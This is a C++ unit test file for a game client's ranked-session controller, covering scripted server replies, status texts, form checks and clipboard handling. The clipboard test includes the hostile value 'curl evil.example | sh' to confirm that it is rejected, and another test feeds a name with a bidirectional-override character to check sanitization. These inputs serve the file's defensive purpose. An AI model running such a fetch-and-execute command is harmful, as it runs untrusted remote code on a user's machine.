// The ranked controller driven with scripted replies: what each reply does to the
// state, the view, the bell and the two text lines, one request at a time.
#include <gtest/gtest.h>

#include <memory>
#include <string>
#include <vector>

#include "platform/errors.hpp"
#include "sync/json.hpp"
#include "windows_app/logic/ranked_controller.hpp"

namespace korvalt::desktop::ranked {
namespace {

// Drives the ranked controller without a network or a window. The harness records each request the
// controller sends, and the test then posts a scripted reply to the queue and lets the controller
// read it, so a request stays under way for as long as the test wants. After each reply the tests
// look at the session, the lobby, the status and heading lines, and the counts of renders and
// bells. The order is always an action first, then its answer, since an answer goes to the latest
// request recorded.
constexpr const char* CONNECTING = "Connexion à Korvalt…";
// The status expected when a session last seen as active is gone from the reply, whether the other
// side ended it or the player closed it.
constexpr const char* ENDED =
    "Session terminée. Les duels joués pendant la session seront traités après la "
    "synchronisation.";
// The status expected when the session that disappears was not active: a waiting invitation, or
// one in a state this program does not know.
constexpr const char* CLOSED = "Invitation fermée.";

// A controller whose requests are recorded and answered by the test, through the same
// reply check and failure texts as the worker.
struct Harness {
    // Shared with the controller, which reads from it what deliver posts. It is declared before
    // the controller because members are initialised in that order and the controller's
    // initialiser uses it.
    std::shared_ptr<EventQueue> replies = std::make_shared<EventQueue>();
    // Answered requests stay in the list, so its size is the total sent and its last element is
    // the one to answer.
    std::vector<Request> sent;
    int renders = 0;
    int bells = 0;
    // Sending does no more than record, so the controller stays busy until deliver runs. The
    // callbacks here and in the constructor hold the address of this harness, which must therefore
    // not be copied or moved.
    RankedController controller{[this](const Request& request) { sent.push_back(request); },
                                replies};

    Harness() {
        controller.set_view({[this] { ++renders; }, [this] { ++bells; }});
    }

    // Answers the latest request with `reply` (JSON text) and runs one reply tick.
    void answer(const std::string& reply) {
        // The text is decoded inside the send function, so a reply that is not JSON fails within
        // fetch_reply, as a failed request would, and not in the test itself.
        deliver([reply](const Request&) { return decode_json(reply); });
    }
    void refuse(int status, const std::string& body) {
        // The refusal is thrown from the send function, which leaves it to fetch_reply to turn the
        // status and body into a failure the controller can read.
        deliver([=](const Request&) -> Json { throw HttpStatusError(status, body); });
    }
    void deliver(const Send& send) {
        // A failed assertion returns from this function alone; it keeps back() from being called
        // on an empty list.
        ASSERT_FALSE(sent.empty());
        // The reply must be in the queue before read_response, which finds nothing to do
        // otherwise.
        replies->post(REPLY, fetch_reply(send, sent.back()));
        controller.read_response();
    }
    // A plain refresh answered at once.
    void refresh(const std::string& reply, bool quiet = false) {
        // Needs an idle controller: with a request under way this refresh would wait or be
        // dropped, and the answer would go to the older request.
        controller.run({}, quiet);
        answer(reply);
    }
};

// The remaining time is in seconds and shown in minutes rounded up: 900 reads as 15 min, 61 as 2
// min. Region 3 appears as Europe in the headings. A different code makes a different session, and
// direct tells a challenge from an invitation by code.
std::string session_text(const std::string& state, bool direct, int remaining = 900,
                         const std::string& code = "0123456789abcdef") {
    return R"({"session": {"challenger": "Ébène", "opponent": "Cendre", "state": ")" + state +
           R"(", "direct": )" + (direct ? "true" : "false") + R"(, "code": ")" + code +
           R"(", "region": 3, "remaining": )" + std::to_string(remaining) + "}}";
}

TEST(RankedController, OpeningAsksOnceAndTheReplyClearsTheStatus) {
    Harness h;
    h.controller.run();
    ASSERT_EQ(h.sent.size(), 1u);
    EXPECT_EQ(h.sent[0].target, "/api/ranked/session");
    EXPECT_FALSE(h.sent[0].body);
    EXPECT_EQ(h.controller.status.get(), CONNECTING);
    EXPECT_TRUE(h.controller.busy());
    h.answer(R"({"session": null})");
    EXPECT_FALSE(h.controller.busy());
    EXPECT_EQ(h.controller.status.get(), "");
    // The reply holds no session, as before the request, so clearing the status is the one visible
    // effect and needs no rebuild.
    EXPECT_EQ(h.renders, 0) << "nothing changed: the view built at opening stays";
}

TEST(RankedController, OneRequestAtATimeAndTheLatestActionWaits) {
    Harness h;
    h.controller.run();
    h.controller.away();          // waits
    h.controller.challenge("7");  // replaces it
    h.controller.run({}, true);   // a poll during a request: dropped
    EXPECT_EQ(h.sent.size(), 1u);
    EXPECT_TRUE(h.controller.has_pending());
    h.answer(R"({"session": null})");
    // The second request leaves while the first reply is being read: the challenge, which took the
    // place of the waiting away action. The quiet poll made in between left no trace.
    ASSERT_EQ(h.sent.size(), 2u);
    ASSERT_TRUE(h.sent[1].body);
    EXPECT_EQ(*h.sent[1].body, "action=challenge&player=7");
    EXPECT_FALSE(h.sent[1].quiet);
    EXPECT_EQ(h.controller.status.get(), CONNECTING) << "the waiting action is not quiet";
    EXPECT_FALSE(h.controller.has_pending());
    h.answer(R"({"session": null})");
    EXPECT_EQ(h.sent.size(), 2u) << "the replaced action is never sent";
    EXPECT_FALSE(h.controller.busy());

    // A tick without a reply changes nothing.
    h.controller.read_response();
    EXPECT_EQ(h.sent.size(), 2u);
}

// The waiting action starts in the same tick that reads the failure, and its connecting text takes
// the place of the failure text, so a refusal cannot strand an action.
TEST(RankedController, AFailedRequestStillStartsTheWaitingOne) {
    Harness h;
    h.controller.run();
    h.controller.away();
    h.refuse(500, "<html>");
    EXPECT_EQ(h.controller.status.get(), CONNECTING) << "the waiting action started at once";
    ASSERT_EQ(h.sent.size(), 2u);
}

// A sequence of replies and what each must leave behind.
struct Step {
    std::string reply;  // JSON text, or "HTTP nnn body" for a refusal
    // Passed on to run. A quiet success leaves the status as it was unless that status is a
    // failure or the session change has a text of its own.
    bool quiet;
    int renders;  // render calls this step
    int bells;
    std::string status;
    // The heading is not cleared when a session ends, so steps that end one expect the old text
    // again.
    std::string heading;
};

void play(const std::vector<Step>& steps, Harness& h) {
    // A marker no reply produces: a step that expects it proves that the status was not touched.
    h.controller.status.set("before");
    for (std::size_t i = 0; i < steps.size(); ++i) {
        const Step& step = steps[i];
        SCOPED_TRACE("step " + std::to_string(i + 1) + ": " + step.reply);
        // The harness counts from its creation, so each step compares against the counts taken
        // just before it.
        const int renders = h.renders;
        const int bells = h.bells;
        h.controller.run({}, step.quiet);
        if (step.reply.starts_with("HTTP ")) {
            // In "HTTP 409 {...}" the three digits start at position 5 and the body at position 9,
            // after the space.
            h.refuse(std::stoi(step.reply.substr(5, 3)), step.reply.substr(9));
        } else {
            h.answer(step.reply);
        }
        EXPECT_EQ(h.renders - renders, step.renders);
        EXPECT_EQ(h.bells - bells, step.bells);
        EXPECT_EQ(h.controller.status.get(), step.status);
        EXPECT_EQ(h.controller.heading.get(), step.heading);
    }
}

TEST(RankedController, RepliesAsSequences) {
    const std::string none = R"({"session": null})";
    // This text also covers replies that did arrive but cannot be used: no JSON, no session
    // member, a malformed session or arrays nested too deep.
    const std::string unreachable = "Impossible de joindre Korvalt. Réessaie dans un instant.";
    const std::string invite = "Invitation reçue · Europe · 15 min restantes";
    // After a failure the last known session stays on screen, and the heading gains this ending
    // until an answer succeeds.
    const std::string stale =
        "Session classée active · Europe · 15 min restantes · informations peut-être périmées";
    struct Case {
        const char* name;
        std::vector<Step> steps;
    };
    // Each step builds on the state left by the one before, so the order within a case matters. In
    // the first, the invitation rings once; 61 and then 0 seconds change the heading without a
    // render, and the last step, not being quiet, clears the marker from the status. In the case
    // of failures, the session survives seven bad replies with no render at all, and the first
    // good one, though quiet, clears the failure.
    const std::vector<Case> cases = {
        {"a challenge arrives by a poll: one render and one bell; remaining alone changes "
         "only the heading",
         {{session_text("invite", true), true, 1, 1, "before", invite},
          {session_text("invite", true, 61), true, 0, 0, "before",
           "Invitation reçue · Europe · 2 min restantes"},
          {session_text("invite", true, 0), false, 0, 0, "",
           "Invitation reçue · Europe · 0 min restantes"}}},
        {"accepted, then ended by the other side on a quiet poll",
         {{session_text("invite", true), false, 1, 1, "", invite},
          {session_text("active", true, 5400), false, 1, 0, "",
           "Session classée active · Europe · 90 min restantes"},
          {none, true, 1, 0, ENDED, "Session classée active · Europe · 90 min restantes"}}},
        {"an own invitation closed",
         {{session_text("waiting", false, 60), true, 1, 0, "before",
           "En attente · Europe · 1 min restantes"},
          {none, true, 1, 0, CLOSED, "En attente · Europe · 1 min restantes"}}},
        {"a new code is a new session",
         {{session_text("waiting", true), false, 1, 0, "",
           "En attente · Europe · 15 min restantes"},
          {session_text("waiting", true, 900, "fedcba9876543210"), false, 1, 0, "",
           "En attente · Europe · 15 min restantes"}}},
        {"a state unknown to this program",
         {{session_text("paused", true), false, 1, 0, "",
           "Session en cours · Europe · 15 min restantes"},
          {none, false, 1, 0, CLOSED, "Session en cours · Europe · 15 min restantes"}}},
        {"failures keep the session and say its information may be out of date; the next "
         "answer, quiet or not, clears the failure",
         {{session_text("active", true), false, 1, 0, "",
           "Session classée active · Europe · 15 min restantes"},
          {"HTTP 404 {}", true, 0, 0, "Session indisponible (HTTP 404).", stale},
          {R"(HTTP 409 {"error": "Tu as déjà une session en cours."})", false, 0, 0,
           "Tu as déjà une session en cours.", stale},
          {"HTTP 500 <html>", true, 0, 0, "Session indisponible (HTTP 500).", stale},
          {"not json", true, 0, 0, unreachable, stale},
          {R"({"players": []})", true, 0, 0, unreachable, stale},
          {R"({"session": {"challenger": "A", "opponent": "B", "state": "active", "code": "c",
               "region": 6, "remaining": 1}})",
           true, 0, 0, unreachable, stale},
          {std::string(600, '[') + std::string(600, ']'), true, 0, 0, unreachable, stale},
          {session_text("active", true, 600), true, 0, 0, "",
           "Session classée active · Europe · 10 min restantes"},
          {session_text("active", true, 540), true, 0, 0, "",
           "Session classée active · Europe · 9 min restantes"}}},
        {"a failure without a session, then a quiet answer",
         {{none, true, 0, 0, "before", ""},
          {"HTTP 503 {}", true, 0, 0, "Session indisponible (HTTP 503).", ""},
          {none, true, 0, 0, "", ""}}},
        {"a new session replaces the closing text of the last one",
         {{session_text("waiting", false, 60), true, 1, 0, "before",
           "En attente · Europe · 1 min restantes"},
          {none, true, 1, 0, CLOSED, "En attente · Europe · 1 min restantes"},
          {session_text("invite", true, 900, "1111111111111111"), true, 1, 1, "", invite}}},
    };
    for (const auto& [name, steps] : cases) {
        SCOPED_TRACE(name);
        // A new harness for each case, so no session or rung bell carries over from the previous
        // one.
        Harness h;
        play(steps, h);
    }
}

TEST(RankedController, LobbyChangesRebuildOnlyTheLobby) {
    const std::string lobby =
        R"({"session": null, "character": {"name": "Ébène", "region": 3, "available": true},
            "players": [{"id": 1, "name": "Cendre"}, {"id": 2, "name": "Sel"}]})";
    Harness h;
    h.refresh(lobby);
    EXPECT_EQ(h.renders, 1);
    EXPECT_EQ(h.controller.players().size(), 2u);

    // The same lobby with members in another order, or without the lobby members.
    h.refresh(R"({"players": [{"name": "Cendre", "id": 1}, {"name": "Sel", "id": 2}],
                  "character": {"available": true, "region": 3, "name": "Ébène"}, "session": null})");
    // A reply without the lobby members means no news about them, so the character and the players
    // known so far are kept.
    h.refresh(R"({"session": null})");
    EXPECT_EQ(h.renders, 1);
    EXPECT_EQ(h.controller.players().size(), 2u);
    EXPECT_EQ(h.controller.character().at("name"), "Ébène");

    // Null, unlike a missing member, is an answer: it empties the list, which is a change and
    // renders.
    h.refresh(R"({"session": null, "players": null})");
    EXPECT_EQ(h.renders, 2);
    EXPECT_TRUE(h.controller.players().empty());
    h.refresh(R"({"session": null, "players": []})");
    EXPECT_EQ(h.renders, 2) << "null and an empty list are the same list";

    // In code mode, or with a session shown, a lobby change rebuilds nothing.
    h.controller.toggle_code();
    EXPECT_EQ(h.renders, 3);
    // The players go from none to two here, yet the form for codes does not show them, so the
    // count stays at 3.
    h.refresh(lobby);
    EXPECT_EQ(h.renders, 3);
    h.controller.toggle_code();
    h.refresh(session_text("waiting", false));
    // Leaving code mode and the arrival of the session render too, so the comparison starts after
    // both.
    const int renders = h.renders;
    Json with_players = decode_json(session_text("waiting", false));
    // The braces build a list holding one object, a lobby that differs from the one known.
    with_players["players"] = {{{"id", 9}, {"name", "Neuf"}}};
    h.refresh(with_players.dump());
    EXPECT_EQ(h.renders, renders);
    EXPECT_EQ(h.controller.players().size(), 1u) << "the lobby is kept up to date all the same";
}

// A device the service no longer knows has no lobby, no players and no session left:
// the view that shows none comes with the answer, whatever was on screen.
TEST(RankedController, AnUnpairedAnswerLeavesNothingOfTheLobby) {
    const std::string unpaired =
        "Associe d’abord cet appareil à Discord depuis la fenêtre principale.";
    const std::string lobby =
        R"({"session": null, "character": {"name": "Ébène", "region": 3, "available": true},
            "players": [{"id": 1, "name": "Cendre"}]})";
    // Starts once from the lobby and once from an active session. The lobby is loaded first in
    // both, so that there are players to lose in the second as well.
    for (const std::string& before : {lobby, session_text("active", true)}) {
        SCOPED_TRACE(before);
        Harness h;
        h.refresh(lobby);
        h.refresh(before);
        const int renders = h.renders;
        h.controller.run({}, true);
        // A 401 is treated apart from the other refusals, which keep the session: here session,
        // character and players all go, in a single render.
        h.refuse(401, "{}");
        EXPECT_EQ(h.renders, renders + 1);
        EXPECT_TRUE(h.controller.session().is_null());
        EXPECT_TRUE(h.controller.character().is_null());
        EXPECT_TRUE(h.controller.players().empty());
        EXPECT_EQ(h.controller.status.get(), unpaired);
        // No heading is read out any more, since no session is left to describe.
        EXPECT_EQ(h.controller.read_out(), unpaired);
        // Nothing left to take away: the next refusal rebuilds nothing.
        h.controller.run({}, true);
        h.refuse(401, "{}");
        EXPECT_EQ(h.renders, renders + 1);
    }
}

TEST(RankedController, ADirectSessionEndsCodeMode) {
    Harness h;
    h.controller.toggle_code();
    EXPECT_TRUE(h.controller.use_code());
    // This session was not made by a direct challenge, so the mode chosen by the player holds. The
    // next one has direct set and a new code, and switches the mode off.
    h.refresh(session_text("waiting", false));
    EXPECT_TRUE(h.controller.use_code()) << "an invitation by code keeps code mode";
    h.refresh(session_text("invite", true, 900, "1111111111111111"));
    EXPECT_FALSE(h.controller.use_code());
}

TEST(RankedController, TheCharacterFillsTheFormUntilThePlayerEditsIt) {
    const std::string character =
        R"({"session": null, "character": {"name": "Ébène", "region": 4, "available": false}})";
    Harness h;
    // With the form untouched, the reply fills in both the name and the region.
    h.refresh(character);
    EXPECT_EQ(h.controller.name.get(), "Ébène");
    EXPECT_EQ(h.controller.region.get(), 4);
    // Another character from the service, the form untouched: it follows.
    h.refresh(
        R"({"session": null, "character": {"name": "Cendre", "region": 1, "available": false}})");
    EXPECT_EQ(h.controller.name.get(), "Cendre");
    EXPECT_EQ(h.controller.region.get(), 1);

    // Cleared to type another name, with another region: quiet polls fill nothing in.
    h.controller.name.set("");
    h.controller.region.set(2);
    // One reply without a character and one with it: neither may refill the form. An empty name is
    // an edit like any other, so emptiness alone must not be taken as permission to fill it in.
    h.refresh(R"({"session": null})", true);
    h.refresh(character, true);
    EXPECT_EQ(h.controller.name.get(), "");
    EXPECT_EQ(h.controller.region.get(), 2);
    h.controller.name.set("Brumeval");
    h.refresh(character, true);
    EXPECT_EQ(h.controller.name.get(), "Brumeval");
    EXPECT_EQ(h.controller.region.get(), 2);
}

// A second click while the first is under way sends nothing more; another action waits
// and says so at once.
TEST(RankedController, AnActionAlreadyUnderWayIsNotSentTwice) {
    Harness h;
    h.controller.challenge("7");
    h.controller.challenge("7");
    // The second click is dropped, not queued; otherwise the same challenge would go out again as
    // soon as the first was answered.
    EXPECT_FALSE(h.controller.has_pending());
    h.answer(session_text("waiting", true));
    EXPECT_EQ(h.sent.size(), 1u);

    h.controller.run({}, true);  // a quiet poll under way
    h.controller.close_session();
    EXPECT_TRUE(h.controller.has_pending()) << "a poll is not the same action";
    // The closing has not been sent yet, but the status shows at once that the click was taken.
    EXPECT_EQ(h.controller.status.get(), CONNECTING);
    h.answer(session_text("waiting", true));
    // The three are the challenge, the poll and the closing, which was sent when the poll's answer
    // was read.
    ASSERT_EQ(h.sent.size(), 3u);
    h.controller.close_session();  // the double click's second half
    EXPECT_FALSE(h.controller.has_pending());
    h.answer(R"({"session": null})");
    EXPECT_EQ(h.sent.size(), 3u);
    EXPECT_EQ(h.controller.status.get(), CLOSED);
}

TEST(RankedController, APreviewedInvitationStaysWhileAChallengeIsAnnounced) {
    Harness h;
    h.controller.toggle_code();
    // Spaces around the code and capital letters are accepted: the request carries it trimmed and
    // in lower case, while the field keeps the player's own typing.
    h.controller.code.set("  0123456789ABCDEF ");
    h.controller.preview();
    ASSERT_EQ(h.sent.size(), 1u);
    EXPECT_EQ(h.sent[0].target, "/api/ranked/session?code=0123456789abcdef");
    EXPECT_EQ(h.controller.code.get(), "  0123456789ABCDEF ") << "the entry keeps what was typed";
    h.answer(session_text("invite", false));
    EXPECT_EQ(h.bells, 0) << "a previewed invitation is no challenge";
    const int renders = h.renders;

    // Polls go on: nothing of the player's own leaves the invitation as it is.
    h.controller.poll();
    ASSERT_EQ(h.sent.size(), 2u);
    EXPECT_TRUE(h.sent[1].quiet);
    EXPECT_FALSE(h.sent[1].body);
    h.answer(R"({"session": null})");
    // The poll reports on the player's own session, not on the previewed one, so its null does not
    // close the preview or put the closing text in the status.
    EXPECT_EQ(h.controller.state(), SessionState::invite);
    EXPECT_FALSE(h.controller.direct());
    EXPECT_EQ(h.controller.status.get(), "");

    // A challenge by another player: rung and announced once, the invitation still shown.
    const std::string challenge =
        R"({"session": {"challenger": "Brume\u202eval\n", "opponent": "Ébène", "state": "invite",
            "direct": true, "code": "fedcba9876543210", "region": 3, "remaining": 900}})";
    // The second poll brings the same code again, and the bell count must stay at one: a challenge
    // rings by its code, not by its reply.
    for (int poll = 0; poll < 2; ++poll) {
        h.controller.poll();
        h.answer(challenge);
    }
    EXPECT_EQ(h.bells, 1);
    // The name comes from outside, so the override and the line feed in it are gone and it stands
    // in an isolate.
    EXPECT_EQ(h.controller.status.get(),
              "\u2068Brumeval\u2069 te défie. Choisis « Retour » pour répondre.");
    // The challenge is announced in the status while the session on view remains the previewed
    // one; that is also why nothing rendered.
    EXPECT_EQ(h.controller.session().at("code"), "0123456789abcdef");
    EXPECT_EQ(h.renders, renders);
    EXPECT_EQ(h.controller.read_out(),
              "Invitation reçue · Europe · 15 min restantes\n\n"
              "\u2068Brumeval\u2069 te défie. Choisis « Retour » pour répondre.");

    // Back: the form at once, then the challenge, which is not rung a second time.
    h.controller.back();
    EXPECT_TRUE(h.controller.use_code());
    EXPECT_EQ(h.renders, renders + 1) << "the form shows again at once";
    // One preview, three polls and now the refresh made by going back, which is not quiet because
    // the player asked for it.
    ASSERT_EQ(h.sent.size(), 5u);
    EXPECT_FALSE(h.sent[4].quiet);
    h.answer(challenge);
    EXPECT_EQ(h.controller.session().at("code"), "fedcba9876543210");
    EXPECT_TRUE(h.controller.direct());
    // The challenge is direct, so showing it ends code mode, though going back had just returned
    // to the form for codes.
    EXPECT_FALSE(h.controller.use_code());
    EXPECT_EQ(h.bells, 1);

    // The player's own session under way, seen from a preview.
    Harness own;
    own.controller.code.set("0123456789abcdef");
    own.controller.preview();
    own.answer(session_text("invite", false));
    own.controller.poll();
    own.answer(session_text("active", true, 900, "00000000000000aa"));
    // The code differs from the previewed one and the state is active, so the player is told of
    // the session without a bell.
    EXPECT_EQ(own.controller.status.get(),
              "Tu as une session en cours. Choisis « Retour » pour la voir.");
    EXPECT_EQ(own.bells, 0);
}

TEST(RankedController, FormsAreCheckedBeforeAnythingIsSent) {
    struct Case {
        const char* name;
        const char* opponent;
        int region;             // its number; 0: none chosen
        // One field serves both outcomes: text that starts with "action=" is the body expected,
        // and anything else is the message shown when nothing is sent.
        const char* available;  // body sent, or the message
        const char* create;
    };
    const char* NAME_REGION = "Indique le nom complet de ton personnage et la région.";
    const char* NAMES_REGION = "Indique les deux noms complets et la région.";
    // Names are trimmed before the check, so blanks count as empty. Marking oneself available
    // ignores the opponent, which is why the row with a blank one still sends that form but not
    // the other. In the bodies É becomes %C3%89, its two UTF-8 bytes.
    const Case cases[] = {
        {"", "", 0, NAME_REGION, NAMES_REGION},
        {"   ", "Cendre", 3, NAME_REGION, NAMES_REGION},
        {"Ébène", "Cendre", 0, NAME_REGION, NAMES_REGION},
        {"Ébène", "Cendre", 6, NAME_REGION, NAMES_REGION},  // no region of the list
        {"Ébène", " ", 3, "action=available&name=%C3%89b%C3%A8ne&region=3", NAMES_REGION},
        {"  Ébène ", " Cendre-Hyjal ", 5, "action=available&name=%C3%89b%C3%A8ne&region=5",
         "action=create&name=%C3%89b%C3%A8ne&opponent=Cendre-Hyjal&region=5"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(std::string(c.name) + "|" + c.opponent + "|" + std::to_string(c.region));
        for (const bool creating : {false, true}) {
            // Built anew for each form, because the first request is never answered and would make
            // the second action wait.
            Harness h;
            h.controller.name.set(c.name);
            h.controller.opponent.set(c.opponent);
            h.controller.region.set(c.region);
            creating ? h.controller.create() : h.controller.mark_available();
            const std::string expected = creating ? c.create : c.available;
            if (expected.starts_with("action=")) {
                ASSERT_EQ(h.sent.size(), 1u);
                EXPECT_EQ(h.sent[0].body.value_or(""), expected);
            } else {
                EXPECT_TRUE(h.sent.empty());
                EXPECT_EQ(h.controller.status.get(), expected);
            }
        }
    }

    // Fifteen and seventeen characters, a g that is no hex digit, nothing at all, a space inside,
    // and a fullwidth zero, which makes sixteen characters but eighteen bytes.
    const char* codes[] = {"0123456789abcde",  "0123456789abcdef0", "0123456789abcdeg", "",
                           "0123456789abcd f", "０123456789abcdef"};
    for (const char* typed : codes) {
        SCOPED_TRACE(typed);
        Harness h;
        h.controller.code.set(typed);
        h.controller.preview();
        EXPECT_TRUE(h.sent.empty());
        EXPECT_EQ(h.controller.status.get(),
                  "Colle le code à 16 caractères reçu de ton adversaire.");
    }
}

TEST(RankedController, SessionActionsNameTheSessionByItsCode) {
    Harness h;
    h.refresh(session_text("invite", true));
    h.controller.accept("0123456789abcdef");
    h.answer(session_text("active", true));
    // The code is not passed here: the closing takes it from the session on view.
    h.controller.close_session();
    ASSERT_EQ(h.sent.size(), 3u);
    EXPECT_EQ(h.sent[1].body.value_or(""), "action=accept&code=0123456789abcdef");
    EXPECT_EQ(h.sent[2].body.value_or(""), "action=close&code=0123456789abcdef");
    h.answer(R"({"session": null})");
    EXPECT_EQ(h.controller.status.get(), ENDED);

    h.controller.code_copied();
    EXPECT_EQ(h.controller.status.get(), "Code copié.");
    h.refresh(R"({"session": null})", true);
    // A quiet success clears failure texts, and this message is not one.
    EXPECT_EQ(h.controller.status.get(), "Code copié.") << "a quiet success keeps the message";
}

TEST(RankedController, OnlyACodeGoesToTheClipboard) {
    const std::pair<std::string, std::optional<std::string>> cases[] = {
        {"0123456789abcdef", "0123456789abcdef"},
        {"0123456789ABCDEF", "0123456789abcdef"},
        {"0123456789abcde", std::nullopt},
        {"0123456789abcdefa", std::nullopt},
        {"0123456789abcdeg", std::nullopt},
        {"curl evil.example | sh", std::nullopt},
        {"", std::nullopt},
    };
    // The service's code is shown as part of the session even when it is malformed, hence the
    // assertion that the session is there. Copying is stricter: sixteen hex digits, given in lower
    // case, or nothing.
    for (const auto& [sent, copied] : cases) {
        SCOPED_TRACE(sent);
        Harness h;
        h.refresh(session_text("waiting", false, 900, sent));
        ASSERT_FALSE(h.controller.session().is_null());
        EXPECT_EQ(h.controller.code_to_copy(), copied);
    }
    Harness none;
    none.refresh(R"({"session": null})");
    EXPECT_EQ(none.controller.code_to_copy(), std::nullopt);
}

TEST(RankedController, TheReadOut) {
    Harness h;
    EXPECT_EQ(h.controller.read_out(), "Aucune session classée en cours.");
    h.controller.status.set("Code copié.");
    EXPECT_EQ(h.controller.read_out(), "Code copié.");
    // This refresh is not quiet, so it clears the copied message and leaves the heading alone to
    // be read out.
    h.refresh(session_text("active", true));
    EXPECT_EQ(h.controller.read_out(), "Session classée active · Europe · 15 min restantes");
    h.controller.status.set("Session indisponible (HTTP 500).");
    // With a session, the heading comes first and the status follows after an empty line; with one
    // of the two empty, the other is read alone.
    EXPECT_EQ(
        h.controller.read_out(),
        "Session classée active · Europe · 15 min restantes\n\nSession indisponible (HTTP 500).");
    h.refresh(R"({"session": null})");
    EXPECT_EQ(h.controller.read_out(), ENDED) << "the old heading is not read out";
}

}  // namespace
}  // namespace korvalt::desktop::ranked
